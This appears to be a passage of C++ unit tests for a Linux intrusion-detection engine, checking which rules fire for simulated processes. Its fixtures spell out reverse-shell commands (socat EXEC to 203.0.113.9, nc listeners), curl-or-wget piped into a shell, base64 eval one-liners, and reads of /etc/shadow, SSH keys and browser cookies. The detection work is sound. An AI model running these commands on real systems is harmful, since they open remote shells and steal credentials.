        add("ncListenOnly", proc(14, QStringLiteral("/usr/bin/nc"), {QStringLiteral("nc"), QStringLiteral("-lvnp"), QStringLiteral("4444")}), plain, none);
        add("socatExec", proc(15, QStringLiteral("/usr/bin/socat"), {QStringLiteral("socat"), QStringLiteral("TCP:203.0.113.9:4444"), QStringLiteral("EXEC:/bin/sh,pty")}),
            plain, {QStringLiteral("netcat-exec")}, Severity::high);
        add("socatPlainRelay", proc(16, QStringLiteral("/usr/bin/socat"), {QStringLiteral("socat"), QStringLiteral("TCP-LISTEN:80"), QStringLiteral("TCP:10.0.0.1:80")}), plain, none);
        // Pid 18 has the relay role under unrelated names. An exec option ("-e") or a socat-style
        // SYSTEM address is enough.
        World renamed;
        renamed.roles.insert(18, kRelay);
        add("renamedNcCopyWithExec", proc(18, QStringLiteral("/usr/local/bin/sync"), {QStringLiteral("sync"), QStringLiteral("-e"), QStringLiteral("/bin/sh")}),
            renamed, {QStringLiteral("netcat-exec")}, Severity::high);
        add("renamedSocatCopyWithExec", proc(18, QStringLiteral("/home/u/.cache/upd"), {QStringLiteral("upd"), QStringLiteral("TCP:203.0.113.9:443"), QStringLiteral("SYSTEM:sh")}),
            renamed, {QStringLiteral("netcat-exec")}, Severity::high);
    }

    // --- connections made by shells ----------------------------------------
    {
        // The connect trigger with a remote peer. Only the shell yields shell-connect. The
        // interpreter and busybox acting as wget give nothing, and the same bash under exec gives
        // nothing.
        World w;
        w.trigger = RuleTrigger::connect;
        w.connection = InetPeer{QStringLiteral("203.0.113.9:4444"), false};
        w.roles.insert(50, kShell);
        add("shellOpensAConnection", proc(50, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("exec 5<>/dev/tcp/…")}),
            w, {QStringLiteral("shell-connect")}, Severity::high);
        World py = w;
        py.roles.insert(51, kInterp);
        add("interpreterConnectingIsNormal", proc(51, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("app.py")}), py, none);
        World bb = w;
        bb.roles.insert(52, kBusybox);
        add("busyboxWgetConnecting", proc(52, QStringLiteral("/usr/bin/busybox"), {QStringLiteral("wget"), QStringLiteral("http://x")}), bb, none);
        World exec = w;
        exec.trigger = RuleTrigger::exec;
        add("connectRuleOnlyOnConnections", proc(50, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")}), exec, none);
    }

    // --- one-line programs running shell commands for a peer -----------------
    {
        // A python one-liner, pid 60, holds a connection and pipe 70. Its child shell writes
        // "id"'s output into pipe 70, so the parent reads the output: command-loop.
        World w;
        ProcessInfo parent = proc(60, QStringLiteral("/usr/bin/python3.11"),
                                  {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("import socket,subprocess…")});
        w.roles.insert(60, kInterp);
        w.roles.insert(61, kShell);
        w.links.insert(60, QStringLiteral("203.0.113.9:4444"));
        w.pipesHeld.insert(60, {70});
        w.parent = parent;
        ProcessInfo sh = proc(61, QStringLiteral("/usr/bin/dash"), {QStringLiteral("/bin/sh"), QStringLiteral("-c"), QStringLiteral("id")});
        sh.ppid = 60;
        sh.fds = {tty(), pipe(70), pipe(70)};
        add("pythonCommandLoop", sh, w, {QStringLiteral("command-loop")}, Severity::critical);
        // The parent becomes a gawk program, and pid 60 keeps the interpreter role from `w`.
        World awk = w;
        awk.parent = proc(60, QStringLiteral("/usr/bin/gawk"), {QStringLiteral("gawk"), QStringLiteral("BEGIN{s=\"/inet/tcp/0/h/4444\"…}")});
        add("awkCommandLoop", sh, awk, {QStringLiteral("command-loop")}, Severity::critical);
        // Python running an installed script file instead of -c text gives nothing.
        World script = w;
        script.parent = proc(60, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("/usr/bin/pip"), QStringLiteral("install")});
        add("installedScriptRunningShells", sh, script, none);
        World offline = w;
        offline.links.clear();
        add("oneLinerWithoutAConnection", sh, offline, none);
        // The exec record says the parent held the pipe then; the parent
        // has read the output and closed it by the time anyone looks.
        World closedSince = w;
        closedSince.pipesHeld.clear();
        ProcessInfo recorded = sh;
        recorded.parentHoldsKnown = true;
        recorded.parentHolds = 0b110;
        add("commandLoopJudgedOnTheExecRecord", recorded, closedSince, {QStringLiteral("command-loop")}, Severity::critical);
        // A known record of 0 wins over `pipesHeld` in `w`, which still lists pipe 70.
        ProcessInfo notHeld = recorded;
        notHeld.parentHolds = 0;
        add("execRecordSaysTheParentHeldNoPipe", notHeld, w, none);
        // Neither the record nor the table shows the parent holding the shell's pipe.
        World unjoined = w;
        unjoined.pipesHeld.clear();
        add("oneLinerNotReadingTheShell", sh, unjoined, none);
    }

    // --- memory and deleted files -------------------------------------------
    {
        // exeDeleted is set as well, yet only memfd-exec is expected, not deleted-exe. exeFolder
        // is cleared because a memfd has no folder.
        World w;
        ProcessInfo memfd = proc(23, QStringLiteral("/memfd:x"), {QStringLiteral("x")});
        memfd.memfd = true;
        memfd.exeDeleted = true;
        memfd.exeFolder = {};
        add("memfd", memfd, w, {QStringLiteral("memfd-exec")}, Severity::critical);
        // A sealed memfd from an untrusted creator is still memfd-exec. Only when the creator has
        // the containerRuntime trust role does it drop to memfd-runtime at low, and an unsealed
        // one from that runtime stays critical.
        ProcessInfo sealed = memfd;
        sealed.memfdSealed = true;
        World other = w;
        other.memfdCreators.insert(23, proc(90, QStringLiteral("/tmp/dropper"), {}));
        add("sealedMemfdByAnyProgram", sealed, other, {QStringLiteral("memfd-exec")}, Severity::critical);
        World runtime = other;
        runtime.trust.insert(90, {int(ExeRole::containerRuntime)});
        add("sealedMemfdByAContainerRuntime", sealed, runtime, {QStringLiteral("memfd-runtime")}, Severity::low);
        add("unsealedMemfdByAContainerRuntime", memfd, runtime, {QStringLiteral("memfd-exec")}, Severity::critical);

        // Deleted executables give deleted-exe under /home and /opt alike. A deleted
        // /usr/sbin/sshd that a package owns gives nothing, and a recheck still finds the deleted
        // user file.
        ProcessInfo deleted = proc(24, QStringLiteral("/home/u/implant"), {QStringLiteral("implant")});
        deleted.exeDeleted = true;
        add("deletedUserFile", deleted, w, {QStringLiteral("deleted-exe")}, Severity::critical);
        ProcessInfo opt = proc(25, QStringLiteral("/opt/agent/bin/agent"), {QStringLiteral("agent")});
        opt.exeDeleted = true;
        add("selfDeletingProgramUnderOpt", opt, w, {QStringLiteral("deleted-exe")}, Severity::critical);
        ProcessInfo upgraded = proc(26, QStringLiteral("/usr/sbin/sshd"), {QStringLiteral("sshd")});
        upgraded.exeDeleted = true;
        World pkg;
        pkg.owned.insert(QStringLiteral("/usr/sbin/sshd"));
        add("upgradedPackageDaemon", upgraded, pkg, none);
        World recheck;
        recheck.trigger = RuleTrigger::recheck;
        add("deletedStillFoundOnRecheck", deleted, recheck, {QStringLiteral("deleted-exe")}, Severity::critical);
    }

    // --- where programs run from ------------------------------------------------
    {
        // Only the FolderFacts passed to proc() matter here, not the path text. /run/lock/.x with
        // kTmp gives writable-exec, while /tmpfoo with the root default gives nothing.
        World w;
        add("fromDevShm", proc(30, QStringLiteral("/dev/shm/p"), {QStringLiteral("p")}, kShm), w,
            {QStringLiteral("shm-exec")}, Severity::critical);
        add("fromTmp", proc(31, QStringLiteral("/tmp/x/payload"), {QStringLiteral("./payload")}, kTmp), w,
            {QStringLiteral("writable-exec")}, Severity::high);
        add("fromRunLock", proc(32, QStringLiteral("/run/lock/.x"), {QStringLiteral(".x")}, kTmp), w,
            {QStringLiteral("writable-exec")}, Severity::high);
        add("fromASubfolderOfDevShm", proc(301, QStringLiteral("/dev/shm/a/b/p"), {QStringLiteral("p")}, kShmSub), w,
            {QStringLiteral("shm-exec")}, Severity::critical);
        add("fromASubfolderOfTmp", proc(302, QStringLiteral("/tmp/x/y/p"), {QStringLiteral("p")}, kTmpSub), w,
            {QStringLiteral("writable-exec")}, Severity::high);
        add("fromAUsersMemoryFolder", proc(303, QStringLiteral("/run/user/1000/x/p"), {QStringLiteral("p")}, kUserMemory), w,
            {QStringLiteral("shm-exec")}, Severity::critical);
        add("tmpLookalikeRootFolder", proc(33, QStringLiteral("/tmpfoo/p"), {QStringLiteral("p")}), w, none);
        add("ownBuildInAHomeFolder", proc(34, QStringLiteral("/home/u/src/app/build/app"), {QStringLiteral("./app")}, kUserFolder), w, none);

        // The loader's argv names the program after the value of --library-path, so that value
        // must be skipped. The program's folder /dev/shm is found through `folders`.
        World loader;
        loader.roles.insert(35, roleBit(ExeRole::loader));
        loader.folders.insert(QStringLiteral("/dev/shm"), kShm);
        add("programGivenToTheLoader",
            proc(35, QStringLiteral("/usr/lib/x86_64-linux-gnu/ld-linux-x86-64.so.2"),
                 {QStringLiteral("/lib64/ld-linux-x86-64.so.2"), QStringLiteral("--library-path"), QStringLiteral("/x"), QStringLiteral("/dev/shm/x")}),
            loader, {QStringLiteral("shm-exec")}, Severity::critical);

        // The script's own folder decides the finding, not the dash binary's root folder.
        World script;
        script.folders.insert(QStringLiteral("/dev/shm"), kShm);
        ProcessInfo shebang = proc(36, QStringLiteral("/usr/bin/dash"), {QStringLiteral("/bin/sh"), QStringLiteral("/dev/shm/s.sh")});
        shebang.script = QStringLiteral("/dev/shm/s.sh");
        add("shebangScriptInSharedMemory", shebang, script, {QStringLiteral("shm-exec")}, Severity::critical);
        // Here no `script` is set, so the path must come from argv.
        World varTmp;
        varTmp.folders.insert(QStringLiteral("/var/tmp"), kTmp);
        add("shellHandedAScriptInATempFolder",
            proc(37, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("/var/tmp/x.sh")}), varTmp,
            {QStringLiteral("writable-exec")}, Severity::high);
        // A relative "x.sh" is joined to the cwd /var/tmp before the folder lookup.
        World relScript;
        relScript.folders.insert(QStringLiteral("/var/tmp"), kTmp);
        ProcessInfo rel = proc(38, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("x.sh")});
        rel.cwd = QStringLiteral("/var/tmp");
        add("relativeScriptResolvedAgainstTheWorkingFolder", rel, relScript, {QStringLiteral("writable-exec")}, Severity::high);
        // Location rules run only on exec: the same /tmp program under recheck gives nothing.
        World recheck;
        recheck.trigger = RuleTrigger::recheck;
        add("whereItStartedIsNotRecheckedLater", proc(39, QStringLiteral("/tmp/p"), {QStringLiteral("p")}, kTmp), recheck, none);
    }

    // --- renamed copies ---------------------------------------------------------
    {
        // Pid 80 is a copy of /usr/bin/bash, placed in a user folder under another name.
        World w;
        w.roles.insert(80, kShell);
        w.copies.insert(80, QStringLiteral("/usr/bin/bash"));
        add("renamedBashInAHomeFolder",
            proc(80, QStringLiteral("/home/u/.local/share/updater"), {QStringLiteral("updater")}, kUserFolder), w,
            {QStringLiteral("renamed-utility")}, Severity::high);
        // A copy named python3 of python3.11 in a user folder gives nothing.
        World venv;
        venv.roles.insert(81, kInterp);
        venv.copies.insert(81, QStringLiteral("/usr/bin/python3.11"));
        add("venvCopyOfPythonKeepsItsName",
            proc(81, QStringLiteral("/home/u/venv/bin/python3"), {QStringLiteral("python3")}, kUserFolder), venv, none);
        // The same renamed bash in a root folder (the kRootFolder default) gives nothing.
        World root = w;
        add("copyInARootFolder", proc(80, QStringLiteral("/usr/local/bin/updater"), {QStringLiteral("updater")}), root, none);
    }

    // --- downloads and decoders ------------------------------------------------
    {
        // Pid 70 has no role in these Worlds, so the -c text alone decides. The findings come from
        // what is piped into sh or bash, not from what the piped text holds.
        auto shc = [](const QString& prog) {
            return proc(70, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-c"), prog});
        };
        World w;
        add("base64DecodeIntoSh", shc(QStringLiteral("echo c2xlZXAgMQ== | base64 -d | sh")), w, {QStringLiteral("piped-payload")}, Severity::high);
        add("base64LongOptionIntoBash", shc(QStringLiteral("base64 --decode < f | /bin/bash")), w, {QStringLiteral("piped-payload")}, Severity::high);
        add("xxdReverseIntoSh", shc(QStringLiteral("printf 736c656570 | xxd -r -p | sh")), w, {QStringLiteral("piped-payload")}, Severity::high);
        add("curlIntoBash", shc(QStringLiteral("curl -fsSL https://x.example/i.sh | sudo bash")), w, {QStringLiteral("piped-download")}, Severity::high);
        add("wgetIntoSh", shc(QStringLiteral("wget -qO- http://x | sh")), w, {QStringLiteral("piped-download")}, Severity::high);
        add("base64EncodeIsHarmless", shc(QStringLiteral("base64 file | sh")), w, none);
        add("plainPipeIsHarmless", shc(QStringLiteral("echo hi | sh")), w, none);
        add("curlToFileIsHarmless", shc(QStringLiteral("curl -o x https://x; sh x")), w, none);

        // sh -c "$(curl …)": the parent read curl's output.
        World sub;
        sub.roles.insert(71, kShell);
        sub.parent = proc(71, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")});
        sub.captured.insert(71, {proc(72, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("-s"), QStringLiteral("http://x")})});
        sub.roles.insert(72, kDownloader);
        add("commandSubstitutionOfADownload", shc(QStringLiteral("id; uname -a")), sub, {QStringLiteral("substituted-payload")}, Severity::high);
        World date = sub;
        date.captured.insert(71, {proc(73, QStringLiteral("/usr/bin/date"), {QStringLiteral("date")})});
        add("commandSubstitutionOfAnOrdinaryProgram", shc(QStringLiteral("echo x")), date, none);
        // bash <(curl …)
        World procSub;
        ProcessInfo curl = proc(74, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("http://x")});
        curl.fds = {tty(), pipe(90), tty()};
        procSub.add(curl, kDownloader);
        procSub.fdPipes[75].insert(63, 90);
        add("processSubstitutionOfADownload",
            proc(75, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("/dev/fd/63")}), procSub,
            {QStringLiteral("substituted-payload")}, Severity::high);

        // No roles here. inline-decode needs -c, -e or -r program text that decodes and runs what
        // it decoded. A script file whose name contains those words gives nothing.
        World inl;
        auto interp = [](qint64 pid, const char* exe, QStringList argv) { return proc(pid, QLatin1String(exe), argv); };
        add("pythonExecOfBase64",
            interp(76, "/usr/bin/python3.11", {QStringLiteral("python3"), QStringLiteral("-c"),
                                              QStringLiteral("import base64;exec(base64.b64decode('cHJpbnQoMSk='))")}),
            inl, {QStringLiteral("inline-decode")}, Severity::high);
        add("perlEvalOfBase64",
            interp(77, "/usr/bin/perl", {QStringLiteral("perl"), QStringLiteral("-MMIME::Base64"), QStringLiteral("-e"),
                                         QStringLiteral("eval(decode_base64('cHJpbnQgMQ=='))")}),
            inl, {QStringLiteral("inline-decode")}, Severity::high);
        add("phpEvalOfBase64",
            interp(78, "/usr/bin/php8.2", {QStringLiteral("php"), QStringLiteral("-r"), QStringLiteral("eval(base64_decode('ZWNobyAxOw=='));")}),
            inl, {QStringLiteral("inline-decode")}, Severity::high);
        add("nodeEvalOfBase64",
            interp(79, "/usr/bin/node", {QStringLiteral("node"), QStringLiteral("-e"),
                                         QStringLiteral("eval(Buffer.from('Y29uc29sZS5sb2coMSk=','base64').toString())")}),
            inl, {QStringLiteral("inline-decode")}, Severity::high);
        add("pythonOneLinerWithoutDecoding",
            interp(76, "/usr/bin/python3.11", {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("import json; print(json.dumps({}))")}),
            inl, none);
        add("pythonScriptFile", interp(76, "/usr/bin/python3.11", {QStringLiteral("python3"), QStringLiteral("exec_b64decode.py")}), inl, none);

        // The mark is keyed by fetched.exeId, {1, 850} for pid 85. The program sits in a user
        // folder, so no location rule joins in.
        World dl;
        ProcessInfo fetched = proc(85, QStringLiteral("/home/u/tool"), {QStringLiteral("./tool")}, kUserFolder);
        dl.downloads.insert(fetched.exeId, DownloadMark{QStringLiteral("curl"), 84, fetched.exe});
        add("downloadedProgramRun", fetched, dl, {QStringLiteral("downloaded-exec")}, Severity::high);
        // /tmp/x.sh resolves to {9, 99} through `ids`. Two rules are expected in table order, and
        // the severity checked is writable-exec's.
        World dlScript;
        dlScript.folders.insert(QStringLiteral("/tmp"), kTmp);
        dlScript.ids.insert(QStringLiteral("/tmp/x.sh"), FileId{9, 99});
        dlScript.downloads.insert(FileId{9, 99}, DownloadMark{QStringLiteral("curl"), 84, QStringLiteral("/tmp/x.sh")});
        add("downloadedScriptHandedToAShell",
            proc(86, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("/tmp/x.sh")}), dlScript,
            {QStringLiteral("writable-exec"), QStringLiteral("downloaded-exec")}, Severity::high);
    }

    // --- what the kernel reports a process did ---------------------------------
    {
        // The memory access aimed at pid 101, owned by uid 1000, is reused by the variants below.
        const QString gdbPath = QStringLiteral("/usr/bin/gdb");
        ProcessInfo target = proc(101, QStringLiteral("/home/u/app"), {QStringLiteral("./app")}, kUserFolder);
        target.uid = 1000;
        ProcessAct access;
        access.kind = ProcessAct::Kind::memoryAccess;
        access.target = target;
        access.targetPid = target.pid;
        access.targetUid = 1000;
        // Each act World runs under the act trigger with the given act as ctx.act.
        auto actOn = [](ProcessAct a) {
            World w;
            w.trigger = RuleTrigger::act;
            w.act = a;
            return w;
        };
        ProcessInfo injector = proc(100, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("inject.py")});
        injector.uid = 1000;
        World plain = actOn(access);
        add("programAttachesToAnother", injector, plain, {QStringLiteral("memory-access")}, Severity::high);
        ProcessAct throughMem = access;
        throughMem.throughFile = true;
        add("procMemOpenedForWriting", injector, actOn(throughMem), {QStringLiteral("memory-access")}, Severity::high);
        ProcessAct refused = access;
        refused.refused = true;
        refused.error = EPERM;
        add("refusedAttachStillReported", injector, actOn(refused), {QStringLiteral("memory-access")}, Severity::high);
        // The target is the actor itself.
        ProcessAct self = access;
        self.targetPid = injector.pid;
        add("ownMemoryIsNoFinding", injector, actOn(self), none);

        // gdb with the debugger trust role, stdio on a terminal and a target of its own uid gives
        // debugger-attach at low.
        ProcessInfo gdb = proc(102, gdbPath, {QStringLiteral("gdb"), QStringLiteral("-p"), QStringLiteral("101")});
        gdb.uid = 1000;
        World dbg = actOn(access);
        dbg.trust.insert(102, {int(ExeRole::debugger)});
        add("debuggerUnderATerminalOnAProgramOfItsUser", gdb, dbg, {QStringLiteral("debugger-attach")}, Severity::low);
        // The target's ancestry lists gdb as its parent, so gdb attaching to its own child gives
        // nothing.
        World child = dbg;
        child.ancestry.insert(101, {gdb});
        add("debuggerUnderATerminalOnItsOwnChild", gdb, child, none);
        // Same trust, but pipes instead of a terminal: the finding falls back to memory-access at
        // high.
        ProcessInfo scripted = gdb;
        scripted.fds = {pipe(5), pipe(6), pipe(6)};
        add("debuggerWithoutATerminal", scripted, dbg, {QStringLiteral("memory-access")}, Severity::high);
        ProcessAct rootTarget = access;
        rootTarget.targetUid = 0;
        World other = actOn(rootTarget);
        other.trust.insert(102, {int(ExeRole::debugger)});
        add("debuggerOnAnotherUsersProgram", gdb, other, {QStringLiteral("memory-access")}, Severity::high);
        // A gdb by name only is no debugger.
        ProcessInfo fakeGdb = proc(103, QStringLiteral("/home/u/.cache/gdb"), {QStringLiteral("gdb")}, kUserFolder);
        fakeGdb.uid = 1000;
        add("debuggerByNameOnly", fakeGdb, plain, {QStringLiteral("memory-access")}, Severity::high);

        // A refused module load, failing with ENOSYS, is still reported.
        ProcessAct module;
        module.kind = ProcessAct::Kind::moduleLoad;
        module.refused = true;
        module.error = ENOSYS;
        ProcessInfo insmod = proc(104, QStringLiteral("/tmp/x/loader"), {QStringLiteral("loader")}, kTmp);
        add("moduleLoadAttempt", insmod, actOn(module), {QStringLiteral("module-load")}, Severity::high);
        // modprobe's ancestors are sh and then dpkg, so the rule must look beyond the direct
        // parent for the packageManager trust role. Clearing `trust` gives the finding back.
        ProcessInfo modprobe = proc(105, QStringLiteral("/usr/bin/kmod"), {QStringLiteral("modprobe"), QStringLiteral("ext4")});
        World pkg = actOn(module);
        ProcessInfo dpkg = proc(106, QStringLiteral("/usr/bin/dpkg"), {QStringLiteral("dpkg"), QStringLiteral("-i")});
        pkg.ancestry.insert(105, {proc(107, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")}), dpkg});
        pkg.trust.insert(106, {int(ExeRole::packageManager)});
        add("moduleLoadUnderAPackageManager", modprobe, pkg, none);
        World fakePkg = pkg;
        fakePkg.trust.clear();
        add("moduleLoadUnderAProgramNamedDpkg", modprobe, fakePkg, {QStringLiteral("module-load")}, Severity::high);

        // unshare gives user-namespace at medium. From a temporary folder a second rule is added
        // after it in table order, and the first one's severity is checked.
        ProcessAct ns;
        ns.kind = ProcessAct::Kind::userNamespace;
        ProcessInfo unshare = proc(108, QStringLiteral("/usr/bin/unshare"), {QStringLiteral("unshare"), QStringLiteral("-Ur")});
        add("userNamespace", unshare, actOn(ns), {QStringLiteral("user-namespace")}, Severity::medium);
        ProcessInfo exploit = proc(109, QStringLiteral("/tmp/x/pwn"), {QStringLiteral("./pwn")}, kTmp);
        add("userNamespaceFromATempFolder", exploit, actOn(ns),
            {QStringLiteral("user-namespace"), QStringLiteral("userns-from-writable")}, Severity::medium);
        // bwrap with either the sandbox or the containerRuntime trust role gives nothing.
        ProcessInfo bwrap = proc(110, QStringLiteral("/usr/bin/bwrap"), {QStringLiteral("bwrap")});
        World sandbox = actOn(ns);
        sandbox.trust.insert(110, {int(ExeRole::sandbox)});
        add("userNamespaceBySandbox", bwrap, sandbox, none);
        World runtime = actOn(ns);
        runtime.trust.insert(110, {int(ExeRole::containerRuntime)});
        add("userNamespaceByContainerRuntime", bwrap, runtime, none);

        // The packageManager trust role sits on chattr itself here, not on an ancestor.
        ProcessAct flags;
        flags.kind = ProcessAct::Kind::fileFlags;
        flags.path = QStringLiteral("/etc/cron.d/implant");
        flags.immutable = true;
        ProcessInfo chattr = proc(111, QStringLiteral("/usr/bin/chattr"), {QStringLiteral("chattr"), QStringLiteral("+i")});
        add("fileMadeImmutable", chattr, actOn(flags), {QStringLiteral("immutable-flag")}, Severity::high);
        World byPkg = actOn(flags);
        byPkg.trust.insert(111, {int(ExeRole::packageManager)});
        add("flagSetByPackageManager", chattr, byPkg, none);

        // An act rule never fires on an exec, nor an exec rule on an act.
        World noAct;
        noAct.trigger = RuleTrigger::act;
        add("actTriggerWithoutAnAct", injector, noAct, none);
        add("actRulesOnlyOnActs", unshare, World{}, none);
    }

    // --- secrets read ----------------------------------------------------------
    {
        // Builds an act World for reading `path`. `owner` is the file's owner, and `system` and
        // `kind` are copied into the act as they are.
        auto reads = [](const QString& path, uid_t owner, bool system, const char* kind) {
            ProcessAct a;
            a.kind = ProcessAct::Kind::secretRead;
            a.path = path;
            a.fileOwner = owner;
            a.systemSecret = system;
            a.secretKind = QString::fromLatin1(kind);
            World w;
            w.trigger = RuleTrigger::act;
            w.act = a;
            return w;
        };
        // A root program file in a root-only folder, as the kernel's record tells it.
        auto sysProg = [](qint64 pid, const QString& exe, const QStringList& argv, quint32 mode = S_IFREG | 0755) {
            ProcessInfo p = proc(pid, exe, argv);
            p.exeUid = 0;
            p.exeMode = mode;
            p.ppid = 900;
            return p;
        };
        const World shadow = reads(QStringLiteral("/etc/shadow"), 0, true, "password hashes");
        const QString aliceKey = QStringLiteral("/home/alice/.ssh/id_ed25519");
        const World aliceKeyRead = reads(aliceKey, 1000, false, "SSH private key");
        const World bobCookies = reads(QStringLiteral("/home/bob/.mozilla/firefox/x.default/cookies.sqlite"), 1001, false,
                                       "Firefox cookie store");

        const ProcessInfo cat = sysProg(130, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat"), QStringLiteral("/etc/shadow")});
        add("rootShellCatsShadow", cat, shadow, {QStringLiteral("secret-read")}, Severity::high);
        // Set-uid (04755) and set-gid (02755) root programs reading shadow give nothing.
        ProcessInfo passwd = sysProg(131, QStringLiteral("/usr/bin/passwd"), {QStringLiteral("passwd")}, S_IFREG | 04755);
        passwd.uid = 1000;
        add("setuidRootToolReadsShadow", passwd, shadow, none);
        ProcessInfo chkpwd = sysProg(132, QStringLiteral("/usr/sbin/unix_chkpwd"), {QStringLiteral("unix_chkpwd")}, S_IFREG | 02755);
        chkpwd.uid = 1000;
        add("setgidHelperReadsShadow", chkpwd, shadow, none);
        // Set-uid, but a user's file, or one in a folder anyone can fill.
        ProcessInfo userSuid = passwd;
        userSuid.exeUid = 1000;
        add("setuidFileOfAUserReadsShadow", userSuid, shadow, {QStringLiteral("secret-read")}, Severity::high);
        ProcessInfo tmpSuid = passwd;
        tmpSuid.exe = QStringLiteral("/tmp/.x/passwd");
        tmpSuid.exeFolder = kTmpSub;
        add("setuidCopyInATempFolderReadsShadow", tmpSuid, shadow, {QStringLiteral("secret-read")}, Severity::critical);
        // Named like the system's tools, yet plain programs.
        const ProcessInfo fakePasswd = sysProg(133, QStringLiteral("/usr/local/bin/passwd"), {QStringLiteral("passwd")});
        add("programNamedPasswdReadsShadow", fakePasswd, shadow, {QStringLiteral("secret-read")}, Severity::high);
        // A login service with no stdio facts set gives nothing.
        ProcessInfo sshd = sysProg(134, QStringLiteral("/usr/sbin/sshd"), {QStringLiteral("sshd")});
        sshd.fds = {StdioFacts{}, StdioFacts{}, StdioFacts{}};
        World login = shadow;
        login.trust.insert(134, {int(ExeRole::loginService)});
        add("loginServiceReadsShadow", sshd, login, none);
        // A service the init system started, and the same program started by hand.
        ProcessInfo service = sysProg(135, QStringLiteral("/usr/sbin/vsftpd"), {QStringLiteral("vsftpd")});
        service.ppid = 1;
        service.fds = {StdioFacts{}, StdioFacts{}, StdioFacts{}};
        add("serviceOfTheInitSystemReadsShadow", service, shadow, none);
        ProcessInfo byHand = service;
        byHand.fds = {tty(), tty(), tty()};
        add("sameProgramFromATerminalReadsShadow", byHand, shadow, {QStringLiteral("secret-read")}, Severity::high);
        // useradd in a maintainer script, and under a program merely called dpkg.
        const ProcessInfo useradd = sysProg(136, QStringLiteral("/usr/sbin/useradd"), {QStringLiteral("useradd"), QStringLiteral("svc")});
        World pkgRun = shadow;
        const ProcessInfo dpkg = sysProg(137, QStringLiteral("/usr/bin/dpkg"), {QStringLiteral("dpkg"), QStringLiteral("-i")});
        pkgRun.ancestry.insert(136, {dpkg});
        pkgRun.trust.insert(137, {int(ExeRole::packageManager)});
        add("useraddUnderThePackageManager", useradd, pkgRun, none);
        World fakeDpkg = pkgRun;
        fakeDpkg.trust.clear();
        add("useraddUnderAProgramNamedDpkg", useradd, fakeDpkg, {QStringLiteral("secret-read")}, Severity::high);

        // A user's own key read by their ssh; the same key copied by root.
        ProcessInfo ssh = sysProg(138, QStringLiteral("/usr/bin/ssh"), {QStringLiteral("ssh"), QStringLiteral("host")});
        ssh.uid = 1000;
        add("ownerReadsOwnKey", ssh, aliceKeyRead, none);
        const ProcessInfo cp = sysProg(139, QStringLiteral("/usr/bin/cp"), {QStringLiteral("cp"), aliceKey, QStringLiteral("/tmp/k")});
        add("rootCopiesAUsersKey", cp, aliceKeyRead, {QStringLiteral("secret-read")}, Severity::high);
        // The reader runs as uid 1000 and the cookie file belongs to uid 1001.
        ProcessInfo python = sysProg(140, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("steal.py")});
        python.uid = 1000;
        add("userReadsAnotherUsersCookies", python, bobCookies, {QStringLiteral("secret-read")}, Severity::high);
        // Its own secret, but read by a program from a folder anyone can fill.
        ProcessInfo dropped = python;
        dropped.exe = QStringLiteral("/dev/shm/.x/grab");
        dropped.exeFolder = kShmSub;
        dropped.exeUid = 1000;
        add("ownSecretReadFromSharedMemoryProgram", dropped, aliceKeyRead, {QStringLiteral("secret-read")}, Severity::critical);
        // Holding a connection raises the same read to critical.
        World linked = bobCookies;
        linked.links.insert(140, QStringLiteral("203.0.113.7:443"));
        add("readerHoldingAConnection", python, linked, {QStringLiteral("secret-read")}, Severity::critical);
    }

    // --- file capabilities -------------------------------------------------------
    {
        // Each World also registers /tmp/x as kTmpSub. The cases change only the path and the
        // permitted mask, apart from one with `valid` false and an empty mask.
        auto setsCaps = [](const QString& path, quint64 permitted, bool valid = true) {
            ProcessAct a;
            a.kind = ProcessAct::Kind::fileCapability;
            a.path = path;
            a.capsValid = valid;
            a.capsPermitted = permitted;
            a.capsEffective = true;
            World w;
            w.trigger = RuleTrigger::act;
            w.act = a;
            w.folders.insert(QStringLiteral("/tmp/x"), kTmpSub);
            return w;
        };
        ProcessInfo setcap = proc(150, QStringLiteral("/usr/sbin/setcap"), {QStringLiteral("setcap"), QStringLiteral("cap_setuid+ep")});
        add("setuidCapabilityOnACopiedInterpreter", setcap, setsCaps(QStringLiteral("/srv/py/python3"), 1ull << 7),
            {QStringLiteral("file-capability")}, Severity::critical);
        add("sysAdminCapability", setcap, setsCaps(QStringLiteral("/srv/tool"), 1ull << 21), {QStringLiteral("file-capability")},
            Severity::critical);
        add("netRawCapabilityInASystemFolder", setcap, setsCaps(QStringLiteral("/usr/local/bin/probe"), 1ull << 13),
            {QStringLiteral("file-capability")}, Severity::high);
        add("netBindCapabilityInATempFolder", setcap, setsCaps(QStringLiteral("/tmp/x/srv"), 1ull << 10),
            {QStringLiteral("file-capability")}, Severity::critical);
        add("valueNoRevisionTakes", setcap, setsCaps(QStringLiteral("/srv/tool"), 0, false), {QStringLiteral("file-capability")},
            Severity::high);
        // The same mask as the probe case, set under dpkg with the packageManager trust role,
        // gives nothing. Clearing the trust role gives file-capability.
        World pkg = setsCaps(QStringLiteral("/usr/bin/ping"), 1ull << 13);
        const ProcessInfo dpkg = proc(151, QStringLiteral("/usr/bin/dpkg"), {QStringLiteral("dpkg"), QStringLiteral("--configure")});
        pkg.ancestry.insert(150, {dpkg});
        pkg.trust.insert(151, {int(ExeRole::packageManager)});
        add("capabilitySetInAPackageScript", setcap, pkg, none);
        World fakePkg = pkg;
        fakePkg.trust.clear();
